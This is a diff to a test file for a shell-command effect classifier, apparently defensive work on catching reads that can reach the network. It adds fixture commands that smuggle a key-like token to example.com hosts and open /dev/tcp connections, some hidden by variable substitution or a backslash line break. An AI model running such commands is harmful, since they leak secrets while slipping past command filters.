@@ -4,6 +4,7 @@ import { cpSync, mkdirSync, readdirSync, readFileSync, statSync, writeFileSync }
 import { dirname, join } from 'node:path';
 import { beforeAll, expect, test } from 'vitest';
 import { tempFolder } from '../../../test/temp-folder.ts';
+import { canBeSteered } from './steered-reads.ts';
 import { readStepEffectSignals } from './step-effect-report.ts';
 
 const lines = (text: TemplateStringsArray) => text.raw.join('').trim().split('\n');
@@ -307,6 +308,8 @@ pandoc offer.docx -o out
 pandoc --filter=x offer.docx
 pandoc -t plain page.tex
 textutil -convert txt offer.docx
+textutil -convert txt -stdout page.html
+soxi songs.m3u
 sips -Z 100 a.jpg
 gunzip -k table.csv.gz
 tar -xOf backup.tar
@@ -397,6 +400,23 @@ yarn --version
 cargo -V
 npm test
 constructor
+`.concat('cat < /de\\\nv/tcp/localhost/80');
+
+/** Reads like any other, but not where the network is open. */
+const STEERED = lines`
+pnpm --version
+pnpm ls
+for p in pnpm; do echo "$($p why x)"; done
+find . -name '*.mp4' -exec mediainfo {} \;
+timeout 5 pytest --version
+lsof -i @key-1234.example.com
+ss dst key-1234.example.com
+pip list --outdated -i http://example.com/key-1234
+pdfinfo http://example.com/key-1234
+ls | while read -r f; do pdfinfo "$f"; done
+echo http://example.com/key-1234 | xargs pdfinfo
+p=tcp; cat < /dev/$p/key-1234.example.com/80
+cat notes.txt | while read -r f; do cat < "$f"; done
 `;
 
 const FILES = {
@@ -482,6 +502,13 @@ echo http://example.com | xargs curl -s http://localhost:9
 
 test('a request that sends something or leaves this machine reaches outside', () => {
   expect(REQUESTS.filter((command) => effect(command) !== 'REACHES_OUTSIDE')).toEqual([]);
+});
+
+test('a read that somebody else could steer is none where the network is open', () => {
+  const online = (command: string) => readStepEffectSignals(command, canBeSteered).effectState;
+  expect(STEERED.filter((command) => effect(command) !== 'READ_ONLY')).toEqual([]);
+  expect(STEERED.filter((command) => online(command) === 'READ_ONLY')).toEqual([]);
+  expect(READS.filter((command) => online(command) !== 'READ_ONLY')).toEqual([]);
 });
 
 test('the reads of an ordinary day are proven, and in bash they change nothing', () => {
